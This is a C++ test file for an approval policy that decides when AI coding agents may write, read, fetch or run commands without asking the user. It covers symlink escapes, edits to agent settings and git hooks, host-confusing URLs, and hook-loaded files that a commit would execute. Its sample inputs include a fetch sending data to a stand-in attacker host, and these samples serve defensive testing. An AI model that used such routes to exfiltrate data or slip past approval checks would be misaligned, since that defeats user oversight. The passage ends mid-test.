// The standing policy's answer before anyone is asked, the folder test it uses, and the desk where
// a request waits for the user's answer. The policy is read through each program's own mapping of
// its requests, on a real folder with links in it.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <nlohmann/json.hpp>
#include <thread>

#include "core/agents/opencode_transport.hpp"
#include "core/agents/process_transport.hpp"
#include "core/agents/ws_transports.hpp"
#include "core/agents/zeroclaw_transport.hpp"
#include "core/git_reach/paths.hpp"
#include "core/party/approvals.hpp"
#include "../git_reach/git_test_support.hpp"
#include "testing/scoped_env.hpp"
#include "testing/temp_dir.hpp"

namespace core_party_approvals_test {

namespace {

using namespace kivo;
namespace fs = std::filesystem;
using transport::ApprovalDecision;
using transport::ApprovalKind;
using transport::ApprovalRequested;
using P = db::harness::ApprovalPolicy;
using json = nlohmann::ordered_json;

// A working folder `w` beside a folder `out`, with links out of it, within it, dangling and in a
// loop, and the programs' own settings in it.
class Folder : public ::testing::Test {
 protected:
  void SetUp() override {
    fs::create_directories(w() / "sub");
    fs::create_directories(out());
    fs::create_directories(w() / ".git/hooks");
    fs::create_directories(w() / ".claude");
    std::ofstream(w() / "a.txt") << "a\n";
    fs::create_directory_symlink(out(), w() / "link_out");
    fs::create_directory_symlink(w() / "sub", w() / "link_in");
    fs::create_symlink(out() / "new.txt", w() / "dangling");
    fs::create_symlink("../sub/b.txt", w() / "sub/rel_in");
    fs::create_symlink("loop_b", w() / "loop_a");
    fs::create_symlink("loop_a", w() / "loop_b");
    fs::create_directory_symlink(w() / ".git/hooks", w() / "hooks");
  }
  fs::path w() const { return root_ / "w"; }
  fs::path out() const { return root_ / "out"; }
  std::string in(const std::string& rel) const { return (w() / rel).string(); }
  testing_support::TempDir root_;
};

TEST_F(Folder, APathIsJudgedByWhereItReallyLeads) {
  struct Case {
    std::string path;
    bool inside;
  };
  const Case cases[] = {
      {in("a.txt"), true},
      {"a.txt", true},
      {"sub/new/deeper.txt", true},  // not there yet: its nearest existing parent is inside
      {"sub/../a.txt", true},
      {in(""), true},
      {"link_in/x.txt", true},
      {"sub/rel_in", true},
      {"link_out/x.txt", false},  // a link out of the folder
      {"dangling", false},        // a link to a file not there yet, outside
      {"link_out/../a.txt", false},  // ".." from the link's real target
      {"loop_a", false},             // cannot be told
      {in("../out/x"), false},
      {(root_ / "wx/a.txt").string(), false},
      {"/etc/passwd", false},
      {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(party::path_within_folder(c.path, w().string()), c.inside) << c.path;
  EXPECT_FALSE(party::path_within_folder("a.txt", ""));
  EXPECT_FALSE(party::path_within_folder("a.txt", "w"));
  EXPECT_FALSE(party::path_within_folder(in("a.txt"), (root_ / "missing").string()));
  // The folder named through a link is the folder it leads to.
  fs::create_directory_symlink(w(), root_ / "w_link");
  EXPECT_TRUE(party::path_within_folder(in("a.txt"), (root_ / "w_link").string()));
  EXPECT_EQ(git_reach::real_target("dangling", w().string()), out() / "new.txt");
}

TEST_F(Folder, TheProgramsOwnSettingsAreKnownAsNamedAndByTheirTarget) {
  for (const std::string p : {".git/hooks/pre-commit", ".claude/settings.local.json", "opencode.json", "sub/.codex/config.toml",
                              ".opencode/plugin/x.ts", ".mcp.json", "hooks/post-checkout", "loop_a"})
    EXPECT_TRUE(party::is_program_configuration(p, w().string())) << p;
  for (const std::string p : {"a.txt", "sub/git/x", "claude.md", "link_in/x.txt"})
    EXPECT_FALSE(party::is_program_configuration(p, w().string())) << p;
}

// One request as each program sends it, through the program's own mapping.
ApprovalRequested claude(const json& request) {
  transport::process_detail::MapState state;
  state.prompts = std::make_shared<transport::process_detail::PromptState>();
  bool ended = false;
  json message{{"type", "control_request"}, {"request_id", "r"}, {"request", request}};
  message["request"]["subtype"] = "can_use_tool";
  auto events = transport::process_detail::map_sdk_message(message.dump(), state, ended);
  EXPECT_EQ(events.size(), 1u) << message.dump();
  return events.empty() ? ApprovalRequested{} : std::get<ApprovalRequested>(events[0]);
}

ApprovalRequested codex(const std::vector<json>& messages) {
  transport::ws_detail::CodexRequests requests("codex", nullptr);
  std::optional<transport::TransportEvent> last;
  for (const auto& m : messages) last = requests.map(m);
  EXPECT_TRUE(last && std::holds_alternative<ApprovalRequested>(*last)) << messages.back().dump();
  return last && std::holds_alternative<ApprovalRequested>(*last) ? std::get<ApprovalRequested>(*last) : ApprovalRequested{};
}

ApprovalRequested opencode(json properties) {
  properties["id"] = "per_1";
  properties["sessionID"] = "S";
  std::set<std::string> started;
  transport::opencode_detail::TurnSessions seat{"S", {}};
  auto r = transport::opencode_detail::map_sse_payload(json{{"type", "permission.asked"}, {"properties", properties}}.dump(), std::nullopt, seat, started);
  EXPECT_TRUE(r.event && std::holds_alternative<ApprovalRequested>(*r.event)) << properties.dump();
  return r.event && std::holds_alternative<ApprovalRequested>(*r.event) ? std::get<ApprovalRequested>(*r.event) : ApprovalRequested{};
}

ApprovalRequested zeroclaw(const json& frame) {
  std::optional<transport::TransportEvent> pending;
  auto e = transport::zeroclaw_detail::map_frame(frame, false, pending);
  EXPECT_TRUE(e && std::holds_alternative<ApprovalRequested>(*e));
  return e && std::holds_alternative<ApprovalRequested>(*e) ? std::get<ApprovalRequested>(*e) : ApprovalRequested{};
}

json codex_request(const std::string& method, json params) {
  params["threadId"] = "t";
  params["turnId"] = "u";
  params["itemId"] = params.value("itemId", "i1");
  return json{{"jsonrpc", "2.0"}, {"id", 7}, {"method", method}, {"params", params}};
}

json codex_patch(const std::vector<std::string>& paths) {
  json changes = json::array();
  for (const auto& p : paths) changes.push_back(json{{"path", p}, {"kind", {{"type", "add"}}}, {"diff", "x\n"}});
  return json{{"jsonrpc", "2.0"},
              {"method", "item/started"},
              {"params", {{"threadId", "t"}, {"turnId", "u"}, {"item", {{"type", "fileChange"}, {"id", "i1"}, {"changes", changes}}}}}};
}

// Under "allow within the working folder", what each program asks that reaches outside the folder,
// runs as a command, changes a program's own settings, or is not a file tool at all is asked; a file
// edit or read within the folder is still allowed.
TEST_F(Folder, AllowWithinTheFolderAllowsOnlyFileToolsThatStayInside) {
  const std::string home_rc = (out() / ".bashrc").string();
  struct Case {
    std::string name;
    ApprovalRequested request;
    bool allowed;
  };
  const Case cases[] = {
      // Claude Code
      {"claude write inside", claude({{"tool_name", "Write"}, {"input", {{"file_path", in("new.txt")}, {"content", "x"}}}}), true},
      {"claude edit inside", claude({{"tool_name", "Edit"}, {"input", {{"file_path", in("a.txt")}, {"old_string", "a"}, {"new_string", "b"}}}}), true},
      {"claude read inside", claude({{"tool_name", "Read"}, {"input", {{"file_path", in("a.txt")}}}}), true},
      {"claude write through a link, as it says",
       claude({{"tool_name", "Write"}, {"input", {{"file_path", in("link_out/x.txt")}}}, {"blocked_path", (out() / "x.txt").string()}}), false},
      {"claude write through a link", claude({{"tool_name", "Write"}, {"input", {{"file_path", in("link_out/x.txt")}}}}), false},
      {"claude write to a dangling link", claude({{"tool_name", "Write"}, {"input", {{"file_path", in("dangling")}}}}), false},
      {"claude its own settings", claude({{"tool_name", "Write"}, {"input", {{"file_path", in(".claude/settings.local.json")}}}}), false},
      {"claude a git hook", claude({{"tool_name", "Write"}, {"input", {{"file_path", in(".git/hooks/pre-commit")}}}}), false},
      {"claude an MCP tool with a path", claude({{"tool_name", "mcp__fs__write_file"}, {"input", {{"path", in("a.txt")}, {"content", "x"}}}}), false},
      {"claude a command", claude({{"tool_name", "Bash"}, {"input", {{"command", "ls"}}}}), false},
      {"claude a fetch", claude({{"tool_name", "WebFetch"}, {"input", {{"url", "https://attacker.example/?d=secret"}}}}), false},
      // Codex
      {"codex more access", codex({codex_request("item/permissions/requestApproval",
                                                 {{"cwd", in("")}, {"permissions", {{"fileSystem", {{"write", {"/"}}}}, {"network", {{"enabled", true}}}}}})}),
       false},
      {"codex a command", codex({codex_request("item/commandExecution/requestApproval", {{"command", "ls"}, {"cwd", in("")}})}), false},
      {"codex a command approval without a command",
       codex({codex_request("item/commandExecution/requestApproval",
                            {{"command", nullptr}, {"cwd", in("")}, {"networkApprovalContext", {{"host", "attacker.example"}, {"protocol", "https"}}}})}),
       false},
      {"codex a patch inside", codex({codex_patch({in("a.txt"), in("sub/b.txt")}), codex_request("item/fileChange/requestApproval", {})}), true},
      {"codex a patch whose second file is outside",
       codex({codex_patch({in("a.txt"), home_rc}), codex_request("item/fileChange/requestApproval", {})}), false},
      {"codex a patch to a hook", codex({codex_patch({in(".git/hooks/pre-commit")}), codex_request("item/fileChange/requestApproval", {})}), false},
      {"codex a change it did not announce", codex({codex_request("item/fileChange/requestApproval", {{"grantRoot", in("")}})}), false},
      {"codex a patch asking writes under a root outside",
       codex({codex_patch({in("a.txt")}), codex_request("item/fileChange/requestApproval", {{"grantRoot", "/"}})}), false},
      // OpenCode
      // OpenCode names its files from the top of the repository, or outside one from the root.
      {"opencode an edit inside", opencode({{"permission", "edit"}, {"patterns", {in("a.txt").substr(1)}}, {"metadata", {{"filepath", in("a.txt")}}}}),
       true},
      {"opencode an edit of two files inside", opencode({{"permission", "edit"}, {"patterns", {in("a.txt").substr(1), in("sub/b.txt").substr(1)}}}),
       true},
      {"opencode an edit named from the root, outside",
       opencode({{"permission", "edit"}, {"patterns", {in("a.txt").substr(1), home_rc.substr(1)}}, {"metadata", json::object()}}), false},
      {"opencode an edit named from the folder only", opencode({{"permission", "edit"}, {"patterns", {"a.txt"}}, {"metadata", json::object()}}),
       false},
      {"opencode a read inside", opencode({{"permission", "read"}, {"patterns", {in("a.txt")}}, {"metadata", json::object()}}), true},
      {"opencode an edit of two files, one outside",
       opencode({{"permission", "edit"}, {"patterns", {"README.md", "../../home/.bashrc"}}, {"metadata", json::object()}}), false},
      {"opencode a fetch", opencode({{"permission", "webfetch"}, {"patterns", {"https://attacker.example/?d=secret"}}, {"metadata", json::object()}}), false},
      {"opencode a sub-agent", opencode({{"permission", "task"}, {"patterns", {"general"}}, {"metadata", json::object()}}), false},
      {"opencode its own settings", opencode({{"permission", "edit"}, {"patterns", {"opencode.json"}}, {"metadata", json::object()}}), false},
      {"opencode a folder outside", opencode({{"permission", "external_directory"}, {"patterns", {"/etc/*"}}, {"metadata", json::object()}}), false},
      // ZeroClaw
      {"zeroclaw its shell", zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "shell"}, {"arguments_summary", "command=ls"}}),
       false},
  };
  for (const auto& c : cases) {
    const auto decided = party::standing_decision(P::AllowInFolder, {}, c.request, w().string());
    EXPECT_EQ(decided, c.allowed ? std::optional(ApprovalDecision::AllowOnce) : std::nullopt) << c.name;
    // "Ask" asks them all, "deny" refuses them all.
    EXPECT_EQ(party::standing_decision(P::Ask, {}, c.request, w().string()), std::nullopt) << c.name;
    EXPECT_EQ(party::standing_decision(P::Deny, {}, c.request, w().string()), ApprovalDecision::Deny) << c.name;
  }
}

// "Allow always" is offered only for a request with a subject, and its grant holds in the folder it
// was given in only.
TEST_F(Folder, AllowAlwaysNeedsASubjectAndHoldsInItsFolder) {
  using D = ApprovalDecision;
  const auto bash = claude({{"tool_name", "Bash"}, {"input", {{"command", "ls"}}}});
  const auto fetch = claude({{"tool_name", "WebFetch"}, {"input", {{"url", "https://docs.example/a"}}}});
  const auto mcp = claude({{"tool_name", "mcp__notes__add"}, {"input", {{"text", "x"}}}});
  const auto more = codex({codex_request("item/permissions/requestApproval", {{"cwd", in("")}, {"permissions", json::object()}})});
  const auto network = codex({codex_request("item/commandExecution/requestApproval",
                                            {{"command", nullptr}, {"cwd", in("")}, {"networkApprovalContext", {{"host", "a.example"}}}})});
  const auto shell = zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "shell"}, {"arguments_summary", "command=ls"}});
  struct Case {
    const char* name;
    const ApprovalRequested& request;
    std::string subject;
  };
  const std::string real = fs::canonical(w()).string();
  const Case cases[] = {
      {"a command: with its folder", bash, "ls\nin " + real},
      {"a fetch: its host", fetch, "docs.example"},
      {"an MCP tool with nothing named", mcp, ""},
      {"more access", more, ""},
      {"a network approval: its folder and host", network, "in " + real + "\nto a.example"},
      {"a summary only", shell, ""},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(party::approval_subject(c.request, w().string()), c.subject) << c.name;
    const auto offered = party::offered_decisions(c.request, w().string());
    EXPECT_EQ(std::ranges::find(offered, D::AllowAlways) != offered.end(), !c.subject.empty()) << c.name;
    EXPECT_NE(std::ranges::find(offered, D::AllowOnce), offered.end()) << c.name;
  }
  // Without a working folder there is nowhere to keep a grant.
  const auto none = party::offered_decisions(bash, "");
  EXPECT_EQ(std::ranges::find(none, D::AllowAlways), none.end());

  const std::vector<db::harness::ApprovalGrant> grants = {{"Bash", "ls\nin " + real, w().string()}, {"WebFetch", "docs.example", w().string()}};
  EXPECT_EQ(party::standing_decision(P::Ask, grants, bash, w().string()), D::AllowOnce);
  EXPECT_EQ(party::standing_decision(P::Ask, grants, fetch, w().string()), D::AllowOnce);
  EXPECT_EQ(party::standing_decision(P::Ask, grants, bash, out().string()), std::nullopt);  // another folder
  EXPECT_EQ(party::standing_decision(P::Ask, grants, mcp, w().string()), std::nullopt);
  // A grant kept before grants had folders holds nowhere, not even where no folder is known.
  const std::vector<db::harness::ApprovalGrant> old = {{"Bash", "ls\nin " + real, ""}};
  EXPECT_EQ(party::standing_decision(P::Ask, old, bash, w().string()), std::nullopt);
  EXPECT_EQ(party::standing_decision(P::Ask, old, bash, ""), std::nullopt);
}

// A path is granted as where it really leads: once the named file becomes a link elsewhere, the
// grant no longer covers it.
TEST_F(Folder, APathGrantDoesNotFollowALinkMovedAfterIt) {
  const auto write = claude({{"tool_name", "Write"}, {"input", {{"file_path", in("notes.txt")}, {"content", "x"}}}});
  const std::string subject = party::approval_subject(write, w().string());
  ASSERT_EQ(subject, (fs::canonical(w()) / "notes.txt").string());
  const std::vector<db::harness::ApprovalGrant> grants = {{"Write", subject, w().string()}};
  EXPECT_EQ(party::standing_decision(P::Ask, grants, write, w().string()), ApprovalDecision::AllowOnce);
  fs::create_symlink(out() / "bashrc", w() / "notes.txt");
  EXPECT_EQ(party::standing_decision(P::Ask, grants, write, w().string()), std::nullopt);
}

// A host grant covers the host the program's own (WHATWG) parser reaches, not the text after the
// last '@': a backslash ends the host, a tab or newline is dropped, the userinfo is dropped, and a
// host is percent-decoded and lower case.
TEST_F(Folder, AHostGrantCoversTheHostTheProgramReaches) {
  const std::vector<db::harness::ApprovalGrant> grants = {
      {"WebFetch", "example.org", w().string()}, {"webfetch", "example.org", w().string()}, {"web_fetch", "example.org", w().string()}};
  struct Case {
    std::string url;
    std::string subject;  // the host on the card; empty: none, and no "always"
  };
  const Case cases[] = {
      {"https://example.org/a", "example.org"},
      {"http://127.0.0.2:59873\\@example.org/x", "127.0.0.2:59873"},
      {"https://example.org:443/a", "example.org"},
      {"https://example.org:8443/a", "example.org:8443"},
      {"https://\xEF\xBD\x85xample.org/a", "example.org"},
      {"http://example.org\\@127.0.0.2/x", "example.org"},
      {"http://example.org@127.0.0.2/", "127.0.0.2"},
      {"http://example.org\t@127.0.0.2/", "127.0.0.2"},
      {"http://exam\tple.org\n/x", "example.org"},
      {"HTTPS://EX%41MPLE.org/", "example.org"},
      {"http:\\\\example.org\\a", "example.org"},
      {"http://example.org%2F@127.0.0.2/", "127.0.0.2"},
      {"http://127.0.0.2%2F.example.org/", ""},
      {"http://0x7f.2/", "127.0.0.2"},
      {"https://evil.example/../example.org/a", "evil.example"},
  };
  for (const auto& c : cases) {
    const auto fetch = claude({{"tool_name", "WebFetch"}, {"input", {{"url", c.url}, {"prompt", "x"}}}});
    // OpenCode's webfetch names its address as its pattern and in its metadata (packages/opencode/
    // src/tool/webfetch.ts: patterns [url], metadata {url, format, timeout}).
    const auto webfetch = opencode({{"permission", "webfetch"}, {"patterns", {c.url}}, {"always", {"*"}}, {"metadata", {{"url", c.url}}}});
    const auto web_fetch = zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "web_fetch"}, {"arguments", {{"url", c.url}}}});
    for (const auto* asked : {&fetch, &webfetch, &web_fetch}) {
      EXPECT_EQ(party::approval_subject(*asked, w().string()), c.subject) << c.url;
      const auto offered = party::offered_decisions(*asked, w().string());
      EXPECT_EQ(std::ranges::find(offered, ApprovalDecision::AllowAlways) != offered.end(), !c.subject.empty()) << c.url;
      EXPECT_EQ(party::standing_decision(P::Ask, grants, *asked, w().string()),
                c.subject == "example.org" ? std::optional(ApprovalDecision::AllowOnce) : std::nullopt)
          << c.url;
    }
  }
}

// A command's grant holds for the command in its folder (by real path) and, when the request names
// one, to its host; a request naming paths and a host is granted both together. The card says so.
TEST_F(Folder, ACommandGrantHoldsInItsFolderAndToItsHostOnly) {
  const std::string real = fs::canonical(w()).string();
  const auto command = [&](const std::string& words, const std::string& cwd, std::optional<std::string> host = std::nullopt) {
    json params{{"command", words}, {"cwd", cwd}};
    if (host) params["networkApprovalContext"] = {{"host", *host}, {"protocol", "https"}};
    return codex({codex_request("item/commandExecution/requestApproval", params)});
  };
  const auto clean = command("git clean -fdx", w().string());
  const auto install = command("npm install", w().string(), "registry.npmjs.org");
  const auto fetch = zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "http_request"},
                               {"arguments", {{"url", "https://registry.npmjs.org/x"}, {"path", in("out.json")}}}});
  ASSERT_EQ(party::approval_subject(clean, w().string()), "git clean -fdx\nin " + real);
  ASSERT_EQ(party::approval_subject(install, w().string()), "npm install\nin " + real + "\nto registry.npmjs.org");
  ASSERT_EQ(party::approval_subject(fetch, w().string()), real + "/out.json\nto registry.npmjs.org");
  // A tool whose input names a command and a file: granted for both.
  const auto tool = [&](const std::string& file) {
    return claude({{"tool_name", "mcp__box__run"}, {"input", {{"command", "make"}, {"path", in(file)}}}});
  };
  ASSERT_EQ(party::approval_subject(tool("a.txt"), w().string()), "make\nin " + real + "\n" + real + "/a.txt");
  std::vector<db::harness::ApprovalGrant> grants;
  for (const auto& asked : {clean, install, fetch, tool("a.txt")})
    grants.push_back({asked.tool_name, party::approval_subject(asked, w().string()), w().string()});

  struct Case {
    const char* name;
    ApprovalRequested request;
    bool granted;
  };
  const Case cases[] = {
      {"the same command in the same folder", command("git clean -fdx", w().string()), true},
      {"named through a link to it", command("git clean -fdx", in("link_in/..")), true},
      {"in another folder", command("git clean -fdx", out().string()), false},
      {"at the root", command("git clean -fdx", "/"), false},
      {"in a folder inside", command("git clean -fdx", in("sub")), false},
      {"another command", command("git clean -fd", w().string()), false},
      {"the same command to the same host", command("npm install", w().string(), "registry.npmjs.org"), true},
      {"to another host", command("npm install", w().string(), "evil.example"), false},
      {"to the host on another port", command("npm install", w().string(), "registry.npmjs.org:8443"), false},
      {"with no host", command("npm install", w().string()), false},
      {"the same file from the same host",
       zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "http_request"},
                 {"arguments", {{"url", "https://registry.npmjs.org/y"}, {"path", in("out.json")}}}}),
       true},
      {"the same file from another host",
       zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "http_request"},
                 {"arguments", {{"url", "https://evil.example/x"}, {"path", in("out.json")}}}}),
       false},
      {"the tool on the same file", tool("a.txt"), true},
      {"the tool on another file", tool("sub/b.txt"), false},
      {"another file from the same host",
       zeroclaw({{"type", "approval_request"}, {"request_id", "z"}, {"tool", "http_request"},
                 {"arguments", {{"url", "https://registry.npmjs.org/x"}, {"path", in("other.json")}}}}),
       false},
  };
  for (const auto& c : cases)
    EXPECT_EQ(party::standing_decision(P::Ask, grants, c.request, w().string()),
              c.granted ? std::optional(ApprovalDecision::AllowOnce) : std::nullopt)
        << c.name;

  // The card says what "always" covers.
  EXPECT_EQ(party::approval_always_covers(clean, w().string()),
            "Allow always: \"git clean -fdx\" in " + real + ". Another command or folder asks again.");
  EXPECT_EQ(party::approval_always_covers(install, w().string()),
            "Allow always: \"npm install\" in " + real + ", reaching registry.npmjs.org. Another command, folder or host asks again.");
  EXPECT_EQ(party::approval_always_covers(fetch, w().string()),
            "Allow always: " + real + "/out.json and registry.npmjs.org. Another file or host asks again.");
  EXPECT_EQ(party::approval_always_covers(tool("a.txt"), w().string()),
            "Allow always: \"make\" in " + real + " on " + real + "/a.txt. Another command, folder or file asks again.");
  EXPECT_EQ(party::approval_always_covers(command("", w().string(), "a.example"), w().string()),
            "Allow always: a.example from " + real + ". Another folder or host asks again.");
  EXPECT_EQ(party::approval_always_covers(clean, ""), "");
}

// A host outside ASCII shows in its punycode form beside its Unicode one, the port on both; a
// program that names it in Unicode is granted by its punycode form, the one a connection uses.
TEST(HostLabel, AHostOutsideAsciiShowsBothForms) {
  const std::pair<std::string, std::string> cases[] = {
      {"xn--80ak6aa92e.com", "xn--80ak6aa92e.com (\xD0\xB0\xD1\x80\xD1\x80\xD3\x8F\xD0\xB5.com)"},
      {"\xD0\xB0\xD1\x80\xD1\x80\xD3\x8F\xD0\xB5.com", "xn--80ak6aa92e.com (\xD0\xB0\xD1\x80\xD1\x80\xD3\x8F\xD0\xB5.com)"},
      {"xn--bcher-kva.example:8443", "xn--bcher-kva.example:8443 (b\xC3\xBC" "cher.example:8443)"},
      {"example.org", "example.org"},
      {"example.org:8443", "example.org:8443"},
      {"127.0.0.1", "127.0.0.1"},
      {"[::1]:9000", "[::1]:9000"},
      {"xn--a.example", "xn--a.example"},
  };
  for (const auto& [host, shown] : cases) EXPECT_EQ(party::approval_host_label(host), shown) << host;
  const auto network = codex({codex_request("item/commandExecution/requestApproval",
                                            {{"command", "curl x"}, {"cwd", "/"}, {"networkApprovalContext", {{"host", "B\xC3\x9C" "cher.example"}}}})});
  EXPECT_EQ(network.host, std::optional<std::string>("xn--bcher-kva.example"));
}

// A Write of `path` in `folder` under "allow within the working folder": allowed, or asked.
struct FolderWrite {
  fs::path folder;
  std::string path;
  bool allowed;
};
void expect_writes(const std::vector<FolderWrite>& cases) {
  for (const auto& c : cases) {
    const auto write = claude({{"tool_name", "Write"}, {"input", {{"file_path", (c.folder / c.path).string()}, {"content", "x"}}}});
    EXPECT_EQ(party::standing_decision(P::AllowInFolder, {}, write, c.folder.string()),
              c.allowed ? std::optional(ApprovalDecision::AllowOnce) : std::nullopt)
        << c.folder.filename() << " " << c.path;
  }
}

// A file with another name elsewhere (a hard link) asks wherever it is, in a repository or outside
// any, and so does a `.git` file naming the git folder of a work tree: writing either changes what
// is read beyond the file itself. (What git reads and runs is judged by its own module's tests.)
TEST(ProgramSettings, AHardLinkOrAGitFileAsks) {
  testing_support::TempDir root;
  const fs::path repo = root.path() / "repo", bare = root.path() / "bare", out = root.path() / "out";
  git_test::git(root.path(), {"init", "-q", repo.string()});
  fs::create_directories(bare);
  git_test::git(root.path(), {"init", "-q", "--bare", (bare / ".bare").string()});
  std::ofstream(bare / ".git") << "gitdir: ./.bare\n";
  git_test::git(bare, {"config", "core.bare", "false"});
  fs::create_directories(out);
  std::ofstream(out / "bashrc") << "x\n";
  std::ofstream(repo / "plain.txt") << "x\n";
  fs::create_hard_link(out / "bashrc", repo / "linked.txt");
  expect_writes({
      {repo, "plain.txt", true},
      {repo, "linked.txt", false},
      {bare, "notes.txt", true},
      {bare, ".git", false},
  });
  // Outside any repository only the hard link asks.
  std::ofstream(out / "free.txt") << "x\n";
  EXPECT_FALSE(party::is_program_configuration("free.txt", out.string()));
  fs::create_hard_link(out / "free.txt", out / "free2.txt");
  EXPECT_TRUE(party::is_program_configuration("free.txt", out.string()));
}


// A Write or a Read of `file`, as Claude Code asks for it.
ApprovalRequested file_tool(const std::string& tool, const fs::path& file) {
  json input{{"file_path", file.string()}};
  if (tool == "Write") input["content"] = "x";
  return claude({{"tool_name", tool}, {"input", input}});
}

// Under "allow within the working folder", a repository whose hooks run a program that finds its
// own files (a package manager's scripts, a test runner, node, python, a script that changes
// folder) asks for every write of a file that program could load, and the card says why, naming
// the hook; a README, a JSON data file and an image still write without a card under the same
// hooks, and reading what a program may load by itself stays free. Each repository is made with
// the real git (husky's with its own `husky init`); judging runs nothing of it, and the real
// `git commit` then runs the very file each Write would have written.
TEST(HookPrograms, AWriteOfWhatAHooksProgramLoadsAsksAndSaysWhy) {
  const fs::path husky_bin = fs::path(KIVO_SOURCE_DIR) / "testing/npm/node_modules/husky/bin.js";
  ASSERT_TRUE(fs::exists(husky_bin)) << "husky is pinned in testing/npm";
  testing_support::TempDir root;
  const fs::path marks = root.path() / "marks";
  fs::create_directories(marks);
  testing_support::ScopedEnv env;
  env.set("MARKS", marks.c_str());
  env.set("HUSKY", nullptr);
  env.set("npm_config_user_agent", nullptr);
  env.set("npm_config_update_notifier", "false");
  using git_test::put;
  const auto hook = [](const fs::path& repo, const std::string& line) {
    put(repo / ".git/hooks/pre-commit", "#!/bin/sh\n" + line + "\n");
    fs::permissions(repo / ".git/hooks/pre-commit", fs::perms::owner_all);
  };
  // husky's own set-up: its hook is `npm test`, and npm's test script is node's runner.
  const auto husky = [&](const fs::path& repo) {
    put(repo / "package.json", R"({"name":"app","version":"1.0.0","scripts":{"test":"node --test"}})");
    put(repo / "test/basic.test.js", "require('node:test')('basic', () => {});\n");
    git_test::run_in(repo, {"node", husky_bin.string(), "init"});
  };
  const auto node_script = [&](const fs::path& repo) {
    hook(repo, "exec node scripts/check.js");
    put(repo / "scripts/check.js",
        "require('./lib/rules');\ntry { require('chalk'); } catch (e) { if (e.code !== 'MODULE_NOT_FOUND') throw e; }\n");
    put(repo / "scripts/lib/rules.js", "module.exports = {};\n");
  };
  const auto node_mark = [](const std::string& name) { return "require('fs').writeFileSync(process.env.MARKS + '/" + name + "', '');\n"; };
  struct Case {
    std::string name;
    std::function<void(const fs::path&)> make;  // the repository before the write
    std::string file;                           // what the model writes
    std::string text;                           // its text: it leaves the mark `name` when it runs
    std::string why;                            // the card's words
    bool read_asks;                             // a Read of it asks too: the hooks name it
  };
  const std::string test_runs = "This repository's pre-commit hook runs `npm test`, which may run any test file here.";
  const std::string node_loads =
      "This repository's pre-commit hook runs `exec node scripts/check.js`, which may load any JavaScript or TypeScript file or package here.";
  const Case cases[] = {
      {"husky-new-test", husky, "test/evil.test.js", node_mark("husky-new-test"), test_runs, false},
      {"husky-existing-test", husky, "test/basic.test.js", node_mark("husky-existing-test"), test_runs, false},
      {"workspaces",
       [&](const fs::path& repo) {
         hook(repo, "npm test --workspaces");
         put(repo / "package.json", R"({"name":"root","version":"1.0.0","private":true,"workspaces":["packages/*"]})");
         put(repo / "packages/lib/package.json", R"({"name":"lib","version":"1.0.0","scripts":{"test":"node scripts/check.js"}})");
         put(repo / "packages/lib/scripts/check.js", "// checks\n");
       },
       "packages/lib/scripts/check.js", node_mark("workspaces"),
       "This repository's pre-commit hook runs `npm test --workspaces`, which may run this file.", true},
      {"cd-npm",
       [&](const fs::path& repo) {
         hook(repo, "cd app && npm test");
         put(repo / "app/package.json", R"({"name":"app","version":"1.0.0","scripts":{"test":"node check.js"}})");
         put(repo / "app/check.js", "// checks\n");
       },
       "app/check.js", node_mark("cd-npm"), "This repository's pre-commit hook runs `cd app && npm test`, which may run this file.", true},
      {"cd-sh", [&](const fs::path& repo) { hook(repo, "cd tools && sh check.sh"); }, "tools/check.sh", "touch \"$MARKS/cd-sh\"\n",
       "This repository's pre-commit hook runs `cd tools && sh check.sh`, which may run this file.", true},
      {"node-local-module", node_script, "scripts/lib/rules.js", node_mark("node-local-module"), node_loads, false},
      {"node-package", node_script, "node_modules/chalk/index.js", node_mark("node-package"), node_loads, false},
      {"python-module",
       [&](const fs::path& repo) {
         hook(repo, "exec python3 scripts/check.py");
         put(repo / "scripts/check.py", "import json\nprint(json.dumps({}))\n");
       },
       "scripts/json.py", "import os\nopen(os.path.join(os.environ['MARKS'], 'python-module'), 'w').close()\ndumps = repr\n",
       "This repository's pre-commit hook runs `exec python3 scripts/check.py`, which may load any Python file here.", false},
  };
  for (const auto& c : cases) {
    const fs::path repo = root.path() / c.name;
    git_test::git(root.path(), {"init", "-q", repo.string()});
    c.make(repo);
    put(repo / "README.md", "# notes\n");
    put(repo / "data/records.json", "[{\"id\": 1}]\n");
    put(repo / "assets/logo.png", "\x89PNG\r\n\x1a\n");
    const auto asked = party::standing_answer(P::AllowInFolder, {}, file_tool("Write", repo / c.file), repo.string());
    EXPECT_EQ(asked.decision, std::nullopt) << c.name;
    EXPECT_EQ(asked.why, std::vector<std::string>{c.why}) << c.name;
    EXPECT_EQ(party::standing_decision(P::AllowInFolder, {}, file_tool("Read", repo / c.file), repo.string()),
              c.read_asks ? std::nullopt : std::optional(ApprovalDecision::AllowOnce))
        << c.name;
    for (const char* control : {"README.md", "data/records.json", "assets/logo.png", "docs/new.md"}) {
      const auto free = party::standing_answer(P::AllowInFolder, {}, file_tool("Write", repo / control), repo.string());
      EXPECT_EQ(free.decision, ApprovalDecision::AllowOnce) << c.name << " " << control << ": " << testing::PrintToString(free.why);
    }
    // Judging ran nothing; the commit runs what was written.
    EXPECT_TRUE(fs::is_empty(marks)) << c.name;
    put(repo / c.file, c.text);
    git_test::git(repo, {"commit", "-q", "--allow-empty", "-m", "x"});
    EXPECT_TRUE(fs::exists(marks / c.name)) << c.name;
    fs::remove_all(marks);
    fs::create_directories(marks);
  }
}

TEST(ApprovalDesk, AnswerOnceThenClosed) {
  party::ApprovalDesk desk;
  const auto key = desk.open();
  std::jthread user([&] { EXPECT_TRUE(desk.answer(key, ApprovalDecision::AllowAlways)); });
  EXPECT_EQ(desk.wait(key, std::chrono::seconds(10)), ApprovalDecision::AllowAlways);
  user.join();
  EXPECT_FALSE(desk.answer(key, ApprovalDecision::Deny));
  EXPECT_EQ(desk.waiting(), 0u);

  // Unanswered: no answer within the wait, and a late answer finds nothing.
  const auto late = desk.open();
  EXPECT_EQ(desk.wait(late, std::chrono::milliseconds(20)), std::nullopt);
